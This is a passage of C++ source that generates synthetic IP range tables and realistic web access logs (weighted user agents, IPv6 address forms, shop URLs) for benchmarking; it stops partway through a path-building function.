#include "bench/data/synthetic_data.h"

#include <algorithm>
#include <charconv>
#include <cmath>
#include <cstdint>
#include <numbers>
#include <random>
#include <string>
#include <string_view>
#include <vector>

#include "support/instant.h"

namespace geotally::benchdata {
namespace {

// The order is the popularity: pickCountry and skewedCountry both favour low indexes, so moving a
// code changes how many ranges it gets.
constexpr const char* kCountries[] = {
    "US", "CN", "JP", "DE", "GB", "FR", "IN", "BR", "KR", "IT", "CA", "RU", "AU", "ES", "NL",
    "SE", "MX", "PL", "ID", "TR", "CH", "BE", "TW", "AR", "ZA", "NO", "AT", "DK", "FI", "IE",
    "SG", "HK", "IL", "UA", "CZ", "PT", "RO", "VN", "TH", "MY", "PH", "CL", "CO", "NZ", "GR",
    "HU", "EG", "SA", "AE", "PK", "NG", "KE", "BD", "PE", "VE", "IR", "BG", "SK", "LT", "RS"};
constexpr std::size_t kCountryCount = sizeof kCountries / sizeof kCountries[0];

using Random = std::mt19937_64;

// Most ranges belong to a few countries.
const char* pickCountry(Random& random) {
  // Cubing a uniform draw pushes it towards zero. A draw of 0.5 becomes 0.125, times 60 countries
  // is 7.5, so index 7, "BR"; "US" takes every draw below about 0.255, roughly a quarter of them.
  std::uniform_real_distribution<double> unit(0.0, 1.0);
  const double skewed = std::pow(unit(random), 3.0);
  // The modulo keeps the index inside the table should rounding bring the draw up to 1.0.
  return kCountries[static_cast<std::size_t>(skewed * kCountryCount) % kCountryCount];
}

std::string ipv4Text(std::uint32_t number) {
  char text[16];
  std::snprintf(text, sizeof text, "%u.%u.%u.%u", number >> 24, (number >> 16) & 255,
                (number >> 8) & 255, number & 255);
  return text;
}

// Leading zeros inside a group are dropped, but zero groups are written out as "0" and never
// shortened to "::". The longest text is 39 characters, which fits the buffer. appendIpv6 is the
// counterpart that writes the shortened form.
std::string ipv6Text(std::uint64_t high, std::uint64_t low) {
  char text[48];
  std::snprintf(text, sizeof text, "%x:%x:%x:%x:%x:%x:%x:%x", unsigned(high >> 48),
                unsigned(high >> 32) & 0xffff, unsigned(high >> 16) & 0xffff,
                unsigned(high) & 0xffff, unsigned(low >> 48), unsigned(low >> 32) & 0xffff,
                unsigned(low >> 16) & 0xffff, unsigned(low) & 0xffff);
  return text;
}

// Client addresses, a fifth of them IPv6, drawn with a Zipf-like popularity.
class Clients {
 public:
  // Builds both tables together, so that index i means the same client in each. cumulative_ holds
  // running sums of 1/(i+1)^1.05: the first two clients weigh 1 and about 0.483, giving 1 and
  // 1.483. The sums must keep rising, because pick searches them by bisection.
  Clients(std::size_t count, Random& random) {
    for (std::size_t i = 0; i < count; ++i) {
      // The address is drawn once and stored, so a client keeps it for the whole log. IPv6 ones
      // start with the hex digit 2, inside the block that writeSyntheticRanges cuts up.
      if (random() % 5 == 0) {
        addresses_.push_back(ipv6Text((std::uint64_t{2} << 60) | (random() >> 4), random()));
      } else {
        addresses_.push_back(ipv4Text(static_cast<std::uint32_t>(random() >> 32)));
      }
      cumulative_.push_back((cumulative_.empty() ? 0.0 : cumulative_.back()) +
                            1.0 / std::pow(static_cast<double>(i + 1), 1.05));
    }
  }
  // Draws a point on the line from 0 to the total weight and finds the client whose stretch
  // contains it. With sums 1 and 1.483, a target of 1.2 lands on the second client. The index is
  // capped at the last client in case the search runs off the end.
  const std::string& pick(Random& random) const {
    std::uniform_real_distribution<double> unit(0.0, cumulative_.back());
    const double target = unit(random);
    const auto at = std::lower_bound(cumulative_.begin(), cumulative_.end(), target);
    return addresses_[std::min<std::size_t>(static_cast<std::size_t>(at - cumulative_.begin()),
                                            addresses_.size() - 1)];
  }

 private:
  std::vector<std::string> addresses_;
  std::vector<double> cumulative_;
};

constexpr const char* kAgents[] = {
    "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) "
    "Chrome/126.0.0.0 Safari/537.36",
    "Mozilla/5.0 (X11; Linux x86_64; rv:128.0) Gecko/20100101 Firefox/128.0",
    "Mozilla/5.0 (iPhone; CPU iPhone OS 17_5 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like "
    "Gecko) Version/17.5 Mobile/15E148 Safari/604.1",
    "Mozilla/5.0 (Linux; Android 14; Pixel 8) AppleWebKit/537.36 (KHTML, like Gecko) "
    "Chrome/126.0.6478.71 Mobile Safari/537.36",
    "curl/8.5.0",
    "Wget/1.21.3",
    "Mozilla/5.0 (compatible; ExampleBot/2.1; +https://bot.example.com/about)",
    "-"};
constexpr const char* kPaths[] = {"/",
                                  "/index.html",
                                  "/about",
                                  "/static/app.3f9a1c.js",
                                  "/static/site.css",
                                  "/images/logo.png",
                                  "/api/v2/items?page=2&sort=recent",
                                  "/feed.xml",
                                  "/blog/2026/11/a-long-article-title-with-words",
                                  "/favicon.ico"};
constexpr const char* kMonths[] = {"Jan", "Feb", "Mar", "Apr", "May", "Jun",
                                   "Jul", "Aug", "Sep", "Oct", "Nov", "Dec"};
// The seconds must agree with the text: the writers add them to UTC before printing the text
// beside the result, so each stamp still names the right instant.
struct Zone {
  const char* text;
  int seconds;
};
// Both log writers index this table with a literal % 4, so a zone added here stays unused until
// those change too.
constexpr Zone kZones[] = {{"+0000", 0}, {"-0700", -7 * 3600}, {"+0100", 3600}, {"+0530", 19800}};

// Civil date of a day count since 1970-01-01.
void civilFromDays(std::int64_t days, int& year, int& month, int& day) {
  // The qualified name reaches the outer function that returns a CivilDate; an unqualified call
  // would find this overload instead. The month comes back counted from 1, and callers subtract 1
  // to index kMonths.
  const CivilDate date = geotally::civilFromDays(days);
  year = static_cast<int>(date.year);
  month = date.month;
  day = date.day;
}

}  // namespace

// The IPv4 rows cover the whole space without gaps, even when 0 ranges are asked for, which still
// gives one row. The IPv6 rows begin at the lowest random start, so addresses below it are in no
// row, and 0 ranges gives no IPv6 rows. Repeated cuts are merged, so large requests can yield
// slightly fewer rows than asked.
void writeSyntheticRanges(std::FILE* out, std::size_t ipv4Ranges, std::size_t ipv6Ranges,
                          std::uint64_t seed) {
  Random random(seed);
  // IPv4: the whole space cut at random points.
  std::vector<std::uint32_t> cuts(ipv4Ranges > 0 ? ipv4Ranges - 1 : 0);
  for (std::uint32_t& cut : cuts) cut = static_cast<std::uint32_t>(random() >> 32);
  cuts.push_back(0);
  std::sort(cuts.begin(), cuts.end());
  // A repeated cut would give a range that ends one address before it starts. Sorting has to come
  // first, since unique drops only neighbouring duplicates.
  cuts.erase(std::unique(cuts.begin(), cuts.end()), cuts.end());
  for (std::size_t i = 0; i < cuts.size(); ++i) {
    const std::uint32_t last = i + 1 < cuts.size() ? cuts[i + 1] - 1 : 0xffffffffu;
    std::fprintf(out, "%s,%s,%s\n", ipv4Text(cuts[i]).c_str(), ipv4Text(last).c_str(),
                 pickCountry(random));
  }
  // IPv6: the global unicast block 2000::/4, cut at random /64 boundaries.
  std::vector<std::uint64_t> starts(ipv6Ranges);
  // Only the upper 64 bits are drawn, with the top four fixed at 0010. The lower half is filled in
  // when printing: zeros for a start, ones for an end.
  for (std::uint64_t& start : starts) start = (std::uint64_t{2} << 60) | (random() >> 4);
  std::sort(starts.begin(), starts.end());
  starts.erase(std::unique(starts.begin(), starts.end()), starts.end());
  for (std::size_t i = 0; i < starts.size(); ++i) {
    // The last range runs to the end of the block, 2fff:ffff:ffff:ffff in the upper half.
    const std::uint64_t lastHigh =
        i + 1 < starts.size() ? starts[i + 1] - 1 : (std::uint64_t{3} << 60) - 1;
    std::fprintf(out, "%s,%s,%s\n", ipv6Text(starts[i], 0).c_str(),
                 ipv6Text(lastHigh, ~std::uint64_t{0}).c_str(), pickCountry(random));
  }
}

// Starts at 2026-11-01T00:00:00Z and spreads the lines evenly over three days.
void writeSyntheticLog(std::FILE* out, std::size_t lines, std::size_t addressCount,
                       std::uint64_t seed) {
  Random random(seed);
  // Takes its draws from the same engine before the first line is written, so changing the address
  // count also changes the statuses, paths and agents of every line.
  const Clients clients(addressCount, random);
  const std::int64_t firstSecond = 1793491200;  // 2026-11-01T00:00:00Z
  // The max keeps the division defined when no lines are asked for.
  const double secondsPerLine = 3.0 * 86400 / static_cast<double>(std::max<std::size_t>(lines, 1));
  std::string line;
  for (std::size_t i = 0; i < lines; ++i) {
    // The zone changes every 100,000 lines and the cycle repeats after 400,000, so a shorter log
    // does not show all four.
    const Zone& zone = kZones[(i / 100000) % 4];
    const std::int64_t local = firstSecond +
                               static_cast<std::int64_t>(static_cast<double>(i) * secondsPerLine) +
                               zone.seconds;
    int year, month, day;
    civilFromDays(local / 86400, year, month, day);
    const int secondOfDay = static_cast<int>(local % 86400);
    // One draw decides several things by divisibility, and the first test wins: 140 divides by
    // both 20 and 7 and gives 404, not 304. The same number later decides the missing byte count,
    // the referer and the cut line, so these features are not independent of each other.
    const std::uint64_t dice = random();
    const int status = dice % 20 == 0 ? 404 : dice % 7 == 0 ? 304 : 200;
    // A 304 has no body, so it gets 0 bytes and takes no draw for the size.
    const std::uint64_t bytes = status == 304 ? 0 : 200 + (random() % 60000);
    char head[128];
    std::snprintf(head, sizeof head, "[%02d/%s/%04d:%02d:%02d:%02d %s]", day, kMonths[month - 1],
                  year, secondOfDay / 3600, secondOfDay / 60 % 60, secondOfDay % 60, zone.text);
    line = clients.pick(random);
    line += " - - ";
    line += head;
    line += " \"GET ";
    line += kPaths[random() % (sizeof kPaths / sizeof kPaths[0])];
    line += " HTTP/1.1\" ";
    line += std::to_string(status);
    line += ' ';
    line += dice % 97 == 0 ? std::string("-") : std::to_string(bytes);
    line += dice % 3 == 0 ? " \"https://www.example.com/\" \"" : " \"-\" \"";
    line += kAgents[random() % (sizeof kAgents / sizeof kAgents[0])];
    line += "\"";
    // The newline is added after the cut, so a damaged record still ends its own line and does not
    // run into the next.
    if (dice % 499 == 0) line.resize(line.size() / 2);  // a line cut short
    line += '\n';
    std::fwrite(line.data(), 1, line.size(), out);
  }
}

// The realistic data below draws with its own conversions from mt19937_64:
// the standard distributions may differ between library versions, and the
// same arguments must give the same bytes everywhere.
namespace {

// Spreads a counter over 64 bits, so that a client's address is a pure
// function of the seed and its number and millions of them need no table.
std::uint64_t mix(std::uint64_t x) {
  // The SplitMix64 step. Adding a constant, xor with a right shift and multiplying by an odd
  // number can each be undone, so different inputs always give different outputs.
  x += 0x9e3779b97f4a7c15;
  x = (x ^ (x >> 30)) * 0xbf58476d1ce4e5b9;
  x = (x ^ (x >> 27)) * 0x94d049bb133111eb;
  return x ^ (x >> 31);
}

// Keeps the top 53 bits, as many as a double holds exactly, and scales them by 2^-53. The result
// is at least 0 and always below 1, which the table lookups built on it rely on.
double unitOf(std::uint64_t bits) { return static_cast<double>(bits >> 11) * 0x1.0p-53; }

// The single source of sequential randomness for the realistic writers. bits, below, unit and
// chance each take one engine value and around takes two, so the number of calls made on a path is
// part of the output format.
class Dice {
 public:
  explicit Dice(std::uint64_t seed) : engine_(seed) {}
  std::uint64_t bits() { return engine_(); }
  // The bound must not be 0. The modulo favours small results very slightly, which does not matter
  // at the bounds used here.
  std::uint64_t below(std::uint64_t bound) { return engine_() % bound; }
  double unit() { return unitOf(engine_()); }
  bool chance(double probability) { return unit() < probability; }
  // A log-normal amount with this median: most are near it, a few far above.
  std::uint64_t around(double median, double spread) {
    // unit can return 0 but never 1, so flipping it gives a value above 0 and keeps the logarithm
    // finite.
    const double u = 1.0 - unit();
    // The Box-Muller transform turns two uniform draws into one standard normal value. The first
    // is taken in its own statement, which fixes the order of the two.
    const double normal = std::sqrt(-2.0 * std::log(u)) * std::cos(2 * std::numbers::pi * unit());
    // A normal value of 0 gives the median itself. With median 18000 and spread 1.3, a value of 1
    // gives about 66,000 and a value of -1 about 4,900.
    return static_cast<std::uint64_t>(median * std::exp(spread * normal));
  }

 private:
  std::mt19937_64 engine_;
};

// Most ranges belong to a few countries.
const char* skewedCountry(double unit) {
  // The same cubic skew as pickCountry, but the caller supplies the draw, and plain multiplication
  // replaces std::pow.
  return kCountries[static_cast<std::size_t>(unit * unit * unit * kCountryCount) % kCountryCount];
}

// A choice among texts of different frequencies.
struct Weighted {
  int weight;
  std::string_view text;
};

// Picks a text with probability weight / total. The class keeps a reference to the table, not a
// copy, so the table must outlive it; N is deduced from the array.
template <std::size_t N>
class WeightedChoice {
 public:
  explicit constexpr WeightedChoice(const Weighted (&table)[N]) : table_(table) {
    for (const Weighted& entry : table) total_ += static_cast<std::uint64_t>(entry.weight);
  }
  // Walks the table, taking off each weight until the rest falls inside one. With kAgentTable, a
  // remainder of 210 loses 160, then 40, and the 10 left is below 30, so the third entry is
  // chosen. Equal bits always give the same text, which lets a client keep its user agent.
  std::string_view pick(std::uint64_t bits) const {
    std::uint64_t at = bits % total_;
    for (const Weighted& entry : table_) {
      if (at < static_cast<std::uint64_t>(entry.weight)) return entry.text;
      at -= static_cast<std::uint64_t>(entry.weight);
    }
    // The remainder starts below the sum of the weights, so the loop has already returned by here.
    return table_[N - 1].text;
  }

 private:
  const Weighted (&table_)[N];
  std::uint64_t total_ = 0;
};

// The largest 64-bit number has 20 digits, so the buffer is always big enough. std::to_chars
// writes no terminator, hence the append by end pointer.
void appendNumber(std::string& out, std::uint64_t number) {
  char digits[24];
  const auto end = std::to_chars(digits, digits + sizeof digits, number).ptr;
  out.append(digits, end);
}

// Digits come out lowest first and are then copied in reverse. The do loop makes 0 print as "0",
// and minimumDigits pads with zeros: 0x1f with 4 gives "001f". The buffer limits minimumDigits to
// 16, the length of a full 64-bit value.
void appendHex(std::string& out, std::uint64_t number, int minimumDigits, bool upper = false) {
  const char* digits = upper ? "0123456789ABCDEF" : "0123456789abcdef";
  char text[16];
  int count = 0;
  do {
    text[count++] = digits[number & 15];
    number >>= 4;
  } while (number != 0 || count < minimumDigits);
  while (count > 0) out += text[--count];
}

// Expects 0 to 99; 7 becomes "07".
void appendTwoDigits(std::string& out, int number) {
  out += static_cast<char>('0' + number / 10);
  out += static_cast<char>('0' + number % 10);
}

void appendIpv4(std::string& out, std::uint32_t number) {
  for (int shift = 24; shift >= 0; shift -= 8) {
    appendNumber(out, (number >> shift) & 255);
    if (shift > 0) out += '.';
  }
}

enum class Ipv6Form { canonical, fullWidth, upperCase };

// Canonical is what servers log: lower-case hex without leading zeros, the
// first longest run of two or more zero groups written as "::".
void appendIpv6(std::string& out, std::uint64_t high, std::uint64_t low, Ipv6Form form) {
  unsigned groups[8];
  for (int i = 0; i < 4; ++i) {
    groups[i] = static_cast<unsigned>(high >> (48 - 16 * i)) & 0xffff;
    groups[i + 4] = static_cast<unsigned>(low >> (48 - 16 * i)) & 0xffff;
  }
  int runStart = -1, runLength = 0;
  if (form != Ipv6Form::fullWidth) {
    for (int i = 0; i < 8;) {
      int j = i;
      while (j < 8 && groups[j] == 0) ++j;
      // A later run replaces the earlier one only when strictly longer, so ties go to the first. A
      // lone zero group stays "0".
      if (j - i >= 2 && j - i > runLength) runStart = i, runLength = j - i;
      i = j > i ? j : i + 1;
    }
  }
  for (int i = 0; i < 8; ++i) {
    if (i == runStart) {
      out += "::";
      // The loop's own increment does the last step, so printing resumes at the first group after
      // the run.
      i += runLength - 1;
      continue;
    }
    // The group right after the run gets no colon, because "::" already separates it. Without a
    // run the sum is -1 and never matches.
    if (i > 0 && i != runStart + runLength) out += ':';
    appendHex(out, groups[i], form == Ipv6Form::fullWidth ? 4 : 1, form == Ipv6Form::upperCase);
  }
}

// Looks at the first octet alone: 221 of the 256 values pass. writeRealisticRanges uses the same
// test to choose the /8s it covers in full, so every IPv4 client in the realistic logs falls
// inside some range. Change the two uses together.
bool isPublicIpv4(std::uint32_t number) {
  const std::uint32_t first = number >> 24;
  return first >= 1 && first <= 223 && first != 10 && first != 127;
}

// Uses the upper 32 bits and rehashes until they pass, which about one first try in seven does
// not. The result depends on the input alone, so a client's address can be recomputed at any time.
std::uint32_t publicIpv4(std::uint64_t bits) {
  while (!isPublicIpv4(static_cast<std::uint32_t>(bits >> 32))) bits = mix(bits);
  return static_cast<std::uint32_t>(bits >> 32);
}

// The first 32 bits of a provider's IPv6 block, where the registries hand
// them out (2001:400::/23 and up, 2400::/12, 2600::/12, 2800::/12,
// 2a00::/12, 2c00::/12), clear of the 6to4 and Teredo blocks.
std::uint32_t registryBlock(Dice& dice) {
  // Out of 100, 8 blocks come from 2001:, 35 from 2a00:, 25 each from 2600: and 2400:, 5 from
  // 2800: and 2 from 2c00:.
  const std::uint64_t region = dice.below(100);
  // The bound stops the sum at 0x2001ffff, just short of 2002::/16.
  if (region < 8) return 0x20010400u + static_cast<std::uint32_t>(dice.below(0xfc00));
  const std::uint32_t base = region < 43   ? 0x2a000000u
                             : region < 68 ? 0x26000000u
                             : region < 93 ? 0x24000000u
                             : region < 98 ? 0x28000000u
                                           : 0x2c000000u;
  // The 18-bit offset stays near the start of the region: 0x2a000000 plus 0x12345 is the block
  // 2a01:2345::/32, and the highest possible there is 2a03:ffff::/32.
  return base + static_cast<std::uint32_t>(dice.below(0x40000));
}

// The provider blocks the logs' IPv6 clients come from, the busiest first.
// Fixed whatever the seeds, so that every realistic database covers every
// realistic log finely.
constexpr std::size_t kProviderCount = 3000;

// Built on the first call and shared afterwards. It has its own Dice with a constant seed, so the
// call takes nothing from the caller's sequence and every run sees the same list. A block can
// occur twice in it; writeRealisticRanges merges such repeats.
const std::vector<std::uint32_t>& ipv6Providers() {
  static const std::vector<std::uint32_t> providers = [] {
    Dice dice(0x1b6a7e);
    std::vector<std::uint32_t> blocks(kProviderCount);
    for (std::uint32_t& block : blocks) block = registryBlock(dice);
    return blocks;
  }();
  return providers;
}

// The cubic skew sends half of all clients to the first 375 of the 3000 blocks, since 0.5 cubed is
// an eighth. The block is returned as 64 bits so that callers can shift it into the upper half of
// an address without losing it.
std::uint64_t busyProvider(std::uint64_t bits) {
  const double u = unitOf(bits);
  return ipv6Providers()[static_cast<std::size_t>(u * u * u * kProviderCount)];
}

// One in a hundred IPv6 clients sits behind software that logs another
// valid form of its address.
Ipv6Form ipv6FormOf(std::uint64_t bits) {
  switch (bits % 200) {
    case 0:
      return Ipv6Form::fullWidth;
    case 1:
      return Ipv6Form::upperCase;
    default:
      return Ipv6Form::canonical;
  }
}

// Narrow logs: a fifth IPv6, from home and office networks (a /48 per site)
// whose hosts use random, hardware-derived or small fixed interface numbers.
void appendNarrowClient(std::string& out, std::uint64_t seed, std::uint64_t index) {
  // Everything about the client is derived from this one value. The +1, +2 and +3 variants are
  // hashed again, giving unrelated numbers for the IPv4 address, the site and the host.
  const std::uint64_t bits = mix(seed ^ mix(index));
  if (bits % 5 != 0) return appendIpv4(out, publicIpv4(mix(bits + 1)));
  const std::uint64_t site = mix(bits + 2);
  // From the top: 32 bits of provider, 16 bits of site, then the subnet, which is 1 for a quarter
  // of the clients and 0 for the others.
  const std::uint64_t high =
      (busyProvider(bits) << 32) | ((site & 0xffff) << 16) | ((site >> 16) % 4 == 0 ? 1 : 0);
  const std::uint64_t host = mix(bits + 3);
  std::uint64_t low;
  switch (host % 20) {
    case 0:
    case 1:
    case 2:  // a small fixed number, as servers and routers have
      // Gives 1 to 254, so the address ends in a short group after a run of zeros. This applies to
      // 3 hosts in 20.
      low = (host >> 8) % 254 + 1;
      break;
    case 3:
    case 4:
    case 5:  // made from the network card's hardware address
      // Puts ff:fe between the two halves of the hardware address, the mark of an EUI-64 interface
      // number.
      low = (host & 0xfdffff0000ffffffull) | 0x000000fffe000000ull;
      break;
    default:
      low = mix(host);  // a privacy address
  }
  // The shift matters: bits is a multiple of 5 on this path, so its own remainder by 200 could
  // never be 1 and the upper-case form would not occur. As the form depends on the client alone, a
  // client is always spelled the same way.
  appendIpv6(out, high, low, ipv6FormOf(bits >> 20));
}

// Wide logs: half IPv6 with privacy addresses under some 40,000 /64
// prefixes, and IPv4 from the whole public space.
constexpr std::uint64_t kWidePrefixCount = 40000;

void appendWideClient(std::string& out, std::uint64_t seed, std::uint64_t index) {
  // The constant keeps these clients apart from the narrow log's clients with the same seed and
  // number.
  const std::uint64_t bits = mix(seed ^ mix(index ^ 0x5bd1e995));
  if (bits % 2 != 0) return appendIpv4(out, publicIpv4(mix(bits + 1)));
  // First reduces the client to one of 40,000 prefix numbers, then hashes that with the seed.
  // Clients with the same number share the upper 64 bits and differ in the lower ones, like
  // devices behind one network.
  const std::uint64_t prefix = mix(seed + (mix(bits + 2) % kWidePrefixCount));
  const std::uint64_t high = (busyProvider(prefix) << 32) | (mix(prefix) & 0xffffffff);
  appendIpv6(out, high, mix(bits + 3), ipv6FormOf(bits >> 20));
}

// Zipf popularity over ranks 0 (busiest) to size - 1.
class ZipfRanks {
 public:
  explicit ZipfRanks(std::size_t size) : cumulative_(std::max<std::size_t>(size, 1)) {
    double sum = 0;
    for (std::size_t rank = 0; rank < cumulative_.size(); ++rank) {
      sum += 1.0 / static_cast<double>(rank + 1);
      cumulative_[rank] = sum;
    }
  }
  std::size_t pick(Dice& dice) const {
    // With three ranks the sums are 1, 1.5 and about 1.833; a draw of 0.6 gives 1.1, which falls
    // to rank 1. The final min catches a target that rounds up to the total.
    const double target = dice.unit() * cumulative_.back();
    const auto at = std::upper_bound(cumulative_.begin(), cumulative_.end(), target);
    return std::min<std::size_t>(static_cast<std::size_t>(at - cumulative_.begin()),
                                 cumulative_.size() - 1);
  }

 private:
  std::vector<double> cumulative_;
};

// The weights are relative shares and sum to 974, so the first agent gets about 16 percent. An
// entry can be added without adjusting the others, but it shifts which agent existing clients get.
constexpr Weighted kAgentTable[] = {
    {160,
     "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) "
     "Chrome/131.0.0.0 Safari/537.36"},
    {40,
     "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) "
     "Chrome/131.0.0.0 Safari/537.36 Edg/131.0.0.0"},
    {30, "Mozilla/5.0 (Windows NT 10.0; Win64; x64; rv:133.0) Gecko/20100101 Firefox/133.0"},
    {45,
     "Mozilla/5.0 (Macintosh; Intel Mac OS X 10_15_7) AppleWebKit/605.1.15 (KHTML, like "
     "Gecko) Version/18.1.1 Safari/605.1.15"},
    {35,
     "Mozilla/5.0 (Macintosh; Intel Mac OS X 10_15_7) AppleWebKit/537.36 (KHTML, like Gecko) "
     "Chrome/131.0.0.0 Safari/537.36"},
    {10, "Mozilla/5.0 (X11; Linux x86_64; rv:133.0) Gecko/20100101 Firefox/133.0"},
    {10,
     "Mozilla/5.0 (X11; Linux x86_64) AppleWebKit/537.36 (KHTML, like Gecko) "
     "Chrome/130.0.0.0 Safari/537.36"},
    {110,
     "Mozilla/5.0 (iPhone; CPU iPhone OS 18_1_1 like Mac OS X) AppleWebKit/605.1.15 (KHTML, "
     "like Gecko) Version/18.1.1 Mobile/15E148 Safari/604.1"},
    {25,
     "Mozilla/5.0 (iPad; CPU OS 17_7 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) "
     "CriOS/131.0.6778.73 Mobile/15E148 Safari/604.1"},
    {140,
     "Mozilla/5.0 (Linux; Android 10; K) AppleWebKit/537.36 (KHTML, like Gecko) "
     "Chrome/131.0.0.0 Mobile Safari/537.36"},
    {30,
     "Mozilla/5.0 (Linux; Android 14; SM-S918B) AppleWebKit/537.36 (KHTML, like Gecko) "
     "SamsungBrowser/27.0 Chrome/125.0.0.0 Mobile Safari/537.36"},
    {15,
     "Mozilla/5.0 (iPhone; CPU iPhone OS 17_6_1 like Mac OS X) AppleWebKit/605.1.15 (KHTML, "
     "like Gecko) Mobile/15E148 Instagram 357.0.0.25.101 (iPhone14,5; iOS 17_6_1; en_US; en; "
     "scale=3.00; 1170x2532; 658386181; IABMV/1)"},
    {25,
     "Mozilla/5.0 (Linux; Android 13; SM-A536B Build/TP1A.220624.014; wv) AppleWebKit/537.36 "
     "(KHTML, like Gecko) Version/4.0 Chrome/130.0.6723.107 Mobile Safari/537.36 "
     "[FB_IAB/FB4A;FBAV/490.0.0.51.68;]"},
    {10,
     "Mozilla/5.0 (iPhone; CPU iPhone OS 18_0 like Mac OS X) AppleWebKit/605.1.15 (KHTML, "
     "like Gecko) Mobile/15E148 [FBAN/FBIOS;FBAV/486.0.0.55.70;FBBV/654880000;FBDV/iPhone15,3;"
     "FBMD/iPhone;FBSN/iOS;FBSV/18.0;FBSS/3;FBID/phone;FBLC/en_US;FBOP/5;FBRV/656101000]"},
    {15,
     "Mozilla/5.0 (Linux; Android 6.0.1; Nexus 5X Build/MMB29P) AppleWebKit/537.36 (KHTML, "
     "like Gecko) Chrome/131.0.6778.69 Mobile Safari/537.36 (compatible; Googlebot/2.1; "
     "+http://www.google.com/bot.html)"},
    {15,
     "Mozilla/5.0 AppleWebKit/537.36 (KHTML, like Gecko; compatible; bingbot/2.0; "
     "+http://www.bing.com/bingbot.htm) Chrome/131.0.0.0 Safari/537.36"},
    {10, "Mozilla/5.0 (compatible; AhrefsBot/7.0; +http://ahrefs.com/robot/)"},
    {8,
     "Mozilla/5.0 AppleWebKit/537.36 (KHTML, like Gecko; compatible; GPTBot/1.2; "
     "+https://openai.com/gptbot)"},
    {6, "Mozilla/5.0 (compatible; YandexBot/3.0; +http://yandex.com/bots)"},
    {6, "facebookexternalhit/1.1 (+http://www.facebook.com/externalhit_uatext.php)"},
    {60, "ExampleShop/5.12.1 (com.example.shop; build:51210; iOS 18.1.0) Alamofire/5.9.1"},
    {50, "Dalvik/2.1.0 (Linux; U; Android 14; Pixel 8 Build/AP2A.240905.003)"},
    {40, "okhttp/4.12.0"},
    {20, "curl/8.5.0"},
    {5, "Wget/1.21.4"},
    {8, "python-requests/2.32.3"},
    {6, "Go-http-client/1.1"},
    {40, "-"},
};
constexpr WeightedChoice kUserAgents(kAgentTable);

constexpr std::string_view kWords[] = {
    "linen",  "shirt",  "organic",    "cotton", "blue",        "slim",    "fit",    "jacket",
    "wool",   "winter", "running",    "shoes",  "men",         "women",   "kids",   "leather",
    "bag",    "travel", "backpack",   "water",  "proof",       "classic", "summer", "dress",
    "black",  "white",  "grey",       "green",  "oversized",   "hoodie",  "sale",   "gift",
    "guide",  "how",    "to",         "choose", "the",         "best",    "size",   "care",
    "review", "new",    "collection", "2026",   "lightweight", "trail",   "socks",  "merino"};
constexpr std::size_t kWordCount = sizeof kWords / sizeof kWords[0];

// Words are drawn independently and may repeat. They contain only letters and digits, so they can
// go into a URL unescaped, and callers choose a separator that suits the spot.
void appendWords(std::string& out, Dice& dice, std::size_t count, std::string_view separator) {
  for (std::size_t i = 0; i < count; ++i) {
    if (i > 0) out += separator;
    out += kWords[dice.below(kWordCount)];
  }
}

constexpr std::string_view kShopSite = "https://shop.example.com";

enum class RequestKind { asset, page, api, beacon, small, download, probe, garbage };

constexpr struct {
  int weight;
  RequestKind kind;
} kRequestKinds[] = {{420, RequestKind::asset}, {240, RequestKind::page},
                     {200, RequestKind::api},   {20, RequestKind::beacon},
                     {92, RequestKind::small},  {3, RequestKind::download},
                     {23, RequestKind::probe},  {2, RequestKind::garbage}};

RequestKind pickRequestKind(Dice& dice) {
  // 700 loses 420 for assets and 240 for pages, and the 40 left is below 200, so the request is an
  // API call.
  int at = static_cast<int>(dice.below(1000));
  for (const auto& entry : kRequestKinds) {
    if (at < entry.weight) return entry.kind;
    at -= entry.weight;
  }
  return RequestKind::page;
}

// A page of the site: product, category, article, search, account.
void appendPagePath(std::string& out, Dice& dice) {
  // The text may already hold a whole log line when this is called for a referer. Remembering the
  // start limits the later search for '?' to the new path, so a query in the request before it is
  // not mistaken for one here.
  const std::size_t start = out.size();
  switch (dice.below(10)) {
    case 0:
      out += '/';
      break;
    case 1:
    case 2:
    case 3:
      out += "/p/";
      appendWords(out, dice, 2 + dice.below(3), "-");
      out += '-';
      appendNumber(out, 10000 + dice.below(90000));
      break;
    case 4:
    case 5:
      out += "/category/";
      appendWords(out, dice, 1, "");
      out += '/';
      appendWords(out, dice, 1, "");
      out += "?page=";
      appendNumber(out, 1 + dice.below(12));
      out += dice.chance(0.5) ? "&sort=price" : "&sort=new";
      break;
    case 6:
      out += "/blog/2026/";
      appendTwoDigits(out, 1 + static_cast<int>(dice.below(11)));
      out += '/';
      appendWords(out, dice, 4 + dice.below(4), "-");
      out += '/';
      break;
    case 7:
      out += "/search?q=";
      appendWords(out, dice, 1 + dice.below(3), "+");
      out += "&page=";
      appendNumber(out, 1 + dice.below(3));
      break;
    case 8:
      out += dice.chance(0.5) ? "/cart" : "/checkout/shipping?step=2";
      break;
    default:
      out += "/account/orders?status=open&page=1";
      break;
  }
  if (dice.below(40) == 0) {
    // A path with a query gets '&' and one without gets '?', so "/" becomes "/?utm_source=..." and
    // "/cart" becomes "/cart?utm_source=...".
    out += out.find('?', start) == std::string::npos ? '?' : '&';
    out += "utm_source=newsletter&utm_medium=email&utm_campaign=black-friday-2026&utm_content=hero";
  }
}

struct Request {
  std::string_view method;
  int status;
  std::uint64_t bytes;
};

// Appends the request's path (and query) and decides what the server answered.
Request appendPath(std::string& out, Dice& dice, RequestKind kind) {
  const std::size_t roll = dice.below(1000);
  switch (kind) {
    case RequestKind::asset: {
      static constexpr std::string_view kBundles[] = {"main",     "vendor",       "runtime",
                                                      "checkout", "product-page", "search"};
      const std::uint64_t which = dice.below(6);
      const bool script = dice.chance(0.5);
      switch (dice.below(4)) {
        case 0:
        case 1:
          out += "/img/p/";
          appendNumber(out, 10000 + dice.below(90000));
          out += dice.chance(0.5) ? "_800.webp" : "_400.jpg";
          break;
        case 2:
          out += script ? "/static/js/" : "/static/css/";
          out += kBundles[which];
          out += '.';
          appendHex(out, mix(which + script) >> 32, 8);
          out += script ? ".js" : ".css";
          break;
        default:
          out +=
              dice.chance(0.5) ? "/fonts/inter-var-latin.woff2?v=3.19" : "/static/icons/sprite.svg";
      }
